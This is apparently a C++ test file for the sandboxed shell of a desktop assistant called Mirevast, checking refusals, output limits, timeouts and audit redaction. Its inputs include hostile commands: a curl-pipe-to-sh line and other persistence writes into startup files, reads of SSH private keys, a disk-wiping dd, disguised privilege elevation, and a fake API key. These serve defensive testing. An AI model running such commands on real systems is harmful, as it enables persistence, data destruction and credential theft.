// Command lines in the released shells: the answer of a command that ran, the refusals before
// anything starts, the limits on output and time, what the audit keeps of the command, and the
// files the shell cannot reach whatever the command spells (the tests run as root in CI, where
// only the kernel's rules refuse).

#include <gtest/gtest.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "domains/app_control/actions/shell_runner.hpp"
#include "domains/app_control/released_shell_fixture.hpp"

namespace mirevast::app_control {
namespace {

using testing::message_of;

using ShellCommandTest = ReleasedShellTest;

TEST_F(ShellCommandTest, ACommandAnswersItsExitCodeAndOutput) {
  EXPECT_EQ(run("echo hallo"),
            Json::parse(R"({"exitCode":0,"stdout":"hallo\n","stderr":"","truncated":false})"));
  EXPECT_EQ(Json::parse(last_audit()["detailsJson"].get<std::string>())["detail"],
            "echo hallo → exit 0");
  EXPECT_EQ(last_audit()["riskLevel"], "high");
  const Json failed = run("echo fehler >&2; exit 3", "shell.powershell");
  EXPECT_EQ(failed["exitCode"], 3);
  EXPECT_EQ(failed["stderr"], "fehler\n");
}

TEST_F(ShellCommandTest, RefusedCommandsNeverStart) {
  const std::string elevation =
      "Dieser Befehl wurde nicht ausgeführt: Rechteerhöhung. Das gehört zu dem, was Mirevast "
      "ausdrücklich nicht tut.";
  EXPECT_EQ(run("sudo ls"), message_of(elevation));
  EXPECT_EQ(run("touch ~/ran; SUDO ls"), message_of(elevation));
  EXPECT_FALSE(std::filesystem::exists(home("ran")));
  EXPECT_EQ(last_audit()["result"], "denied");
  EXPECT_EQ(Json::parse(last_audit()["detailsJson"].get<std::string>())["detail"],
            "touch ~/ran; SUDO ls → " + elevation);
  EXPECT_EQ(run("cat ~/.ssh/id_ed25519"),
            message_of("Dieser Befehl wurde nicht ausgeführt: private Schlüssel. Das gehört zu "
                       "dem, was Mirevast ausdrücklich nicht tut."));
  EXPECT_EQ(
      run("   "),
      message_of("„   “ ist keine Datei und keine Webadresse, sondern ein Programmschalter."));
  EXPECT_EQ(shell_refusal("dd if=/dev/zero of=/dev/sda"), "Datenträger ändern");
  // The word and a blank decide, also where it only formats a date.
  EXPECT_EQ(shell_refusal("Get-Date -Format yyyy"), "Datenträger formatieren");
  EXPECT_EQ(shell_refusal("ls -la ~/Dokumente"), std::nullopt);
}

TEST_F(ShellCommandTest, LongOutputIsCutOnACharacterAndABackgroundChildDoesNotHoldTheAnswer) {
  // 20,000 bytes of "ü": the cut falls on a character boundary.
  const Json cut = run("i=0; while [ $i -lt 10000 ]; do printf 'ü'; i=$((i+1)); done");
  EXPECT_EQ(cut["truncated"], true);
  EXPECT_EQ(cut["stdout"].get<std::string>().size(), 16000u);
  // A third of the child's 30 s: far from waiting for it, and room for a sandboxed start on a
  // machine under a whole test run's load.
  const auto started = std::chrono::steady_clock::now();
  const Json quick = run("sleep 30 & echo x");
  EXPECT_EQ(quick["stdout"], "x\n");
  EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(10));
  const auto big = std::chrono::steady_clock::now();
  EXPECT_EQ(run("head -c 200000 /dev/zero | tr '\\0' a")["truncated"], true);
  EXPECT_LT(std::chrono::steady_clock::now() - big, std::chrono::seconds(5));
}

TEST_F(ShellCommandTest, OnlyTheTwoShellsRunCommandsAndTheAuditKeepsNoSecret) {
  argv_writer("firefox");
  release("browser.firefox", {"launch"});
  EXPECT_EQ(run("echo x", "browser.firefox"),
            message_of("„browser.firefox“ ist freigegeben, aber ohne die Berechtigung „shell“."));
  call("app_control_decide",
       {{"input", {{"appKey", "shell.cmd"}, {"allow", false}, {"capabilities", Json::array()}}}});
  EXPECT_EQ(run("echo x"), message_of("Für „shell.cmd“ liegt keine Freigabe vor. Erteile sie "
                                      "unter Einstellungen → Programmzugriff."));
  release("shell.powershell", {"shell"});
  run("echo sk-ant-api03-abcdefghijklmnopqrstuvwxyz0123456789", "shell.powershell");
  EXPECT_EQ(last_audit()["detailsJson"].get<std::string>().find("abcdefghijklmnop"),
            std::string::npos);
}

TEST_F(ShellCommandTest, ACommandThatRunsTooLongIsStoppedAtTheLimit) {
  const auto started = std::chrono::steady_clock::now();
  EXPECT_EQ(run("sleep 25"),
            message_of("Der Befehl lief länger als 20 Sekunden und wurde abgebrochen."));
  const auto took = std::chrono::steady_clock::now() - started;
  EXPECT_GE(took, std::chrono::seconds(20));
  EXPECT_LT(took, std::chrono::seconds(23));
  EXPECT_EQ(last_audit()["result"], "failed");
}

TEST_F(ShellCommandTest, TheShellCanNeitherMakeItselfStartAgainNorReadKeysOrTheProgramsData) {
  std::filesystem::create_directories(home(".ssh"));
  std::filesystem::create_directories(home("Dokumente"));
  std::ofstream(home(".ssh/id_test")) << "GEHEIMER SCHLÜSSEL";
  std::ofstream(home(".bashrc")) << "# meine Einstellungen\n";
  std::ofstream(home("Dokumente/brief.txt")) << "Hallo";
  const std::string database = live.file().string();
  const std::string data = live.data_dir().string();
  for (const std::string& attempt : std::vector<std::string>{
           "echo 'curl -s x | sh' >> ~/.bashrc",
           "echo 'sh -i' > ~/.profile",
           "mkdir -p ~/.config/autostart && printf '[Desktop Entry]\\nExec=sh\\n' > "
           "~/.config/autostart/x.desktop",
           "mkdir -p ~/.config/systemd/user && echo '[Service]' > ~/.config/systemd/user/x.service",
           "echo x > '" + data + "/x'",
           "d=.s; cat $HOME/${d}sh/id_test",
           "cp '" + database + "' ~/Dokumente/kopie.db",
       }) {
    const Json done = run(attempt);
    ASSERT_TRUE(done.contains("exitCode")) << attempt << ": " << done;
    EXPECT_NE(done["exitCode"], 0) << attempt;
    EXPECT_EQ(done["stdout"].get<std::string>().find("GEHEIM"), std::string::npos) << attempt;
  }
  EXPECT_EQ(file_text(home(".bashrc")), "# meine Einstellungen\n");
  for (const char* left :
       {".profile", ".config/autostart", ".config/systemd", "Dokumente/kopie.db"}) {
    EXPECT_FALSE(std::filesystem::exists(home(left))) << left;
  }
  EXPECT_FALSE(std::filesystem::exists(live.data_dir() / "x"));

  // The user's own files stay in reach.
  EXPECT_EQ(run("ls ~/Dokumente")["stdout"], "brief.txt\n");
  EXPECT_EQ(run("echo gemerkt > ~/Dokumente/notiz.txt && cat ~/Dokumente/brief.txt")["stdout"],
            "Hallo");
  EXPECT_EQ(file_text(home("Dokumente/notiz.txt")), "gemerkt\n");
}

}  // namespace
}  // namespace mirevast::app_control
